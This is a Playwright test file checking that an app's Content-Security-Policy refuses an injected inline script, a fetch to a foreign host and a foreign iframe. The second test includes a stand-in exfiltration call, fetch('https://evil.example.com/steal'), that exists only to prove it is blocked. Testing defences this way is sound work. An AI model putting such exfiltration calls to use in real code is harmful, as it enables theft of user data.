// The app runs under its Content-Security-Policy: its own pages and the stand-in work, while an
// injected inline script, a connection to another host and a frame of another site are refused.
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';

/** Records every policy violation the page reports, from its first script on. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test.describe('content policy', () => {
  test('the app starts and opens an agreement in the web view with nothing refused', async ({
    page,
    app,
  }) => {
    const violations = await recordViolations(page);
    await app.open();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    await page.getByRole('dialog').getByText('《隐私政策》').click();
    const frame = page.getByTestId('web-frame');
    await expect(frame).toBeVisible();
    await expect
      .poll(() => page.frames().some((f) => f.url().includes('/website/static/app/privacy')))
      .toBe(true);
    expect(await violations()).toEqual([]);
  });

  test('refuses an inline script, a connection to another host and a frame of another site', async ({
    page,
    app,
  }) => {
    const violations = await recordViolations(page);
    // The browser reports each refusal it makes.
    app.allowConsoleError(/^console\.error: Executing inline script violates/);
    app.allowConsoleError(/evil\.example\.com.*(violates|Content Security Policy)/);
    await app.open();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true;';
      document.head.append(script);
      const fetched = await fetch('https://evil.example.com/steal').then(
        () => 'sent',
        () => 'refused',
      );
      const frame = document.createElement('iframe');
      frame.src = 'https://evil.example.com/page';
      document.body.append(frame);
      return { injected: 'injected' in window, fetched };
    });
    expect(outcome).toEqual({ injected: false, fetched: 'refused' });
    await expect
      .poll(async () => (await violations()).map((v) => v.split(' ')[0]).sort())
      .toEqual(['connect-src', 'frame-src', 'script-src-elem']);
  });
});
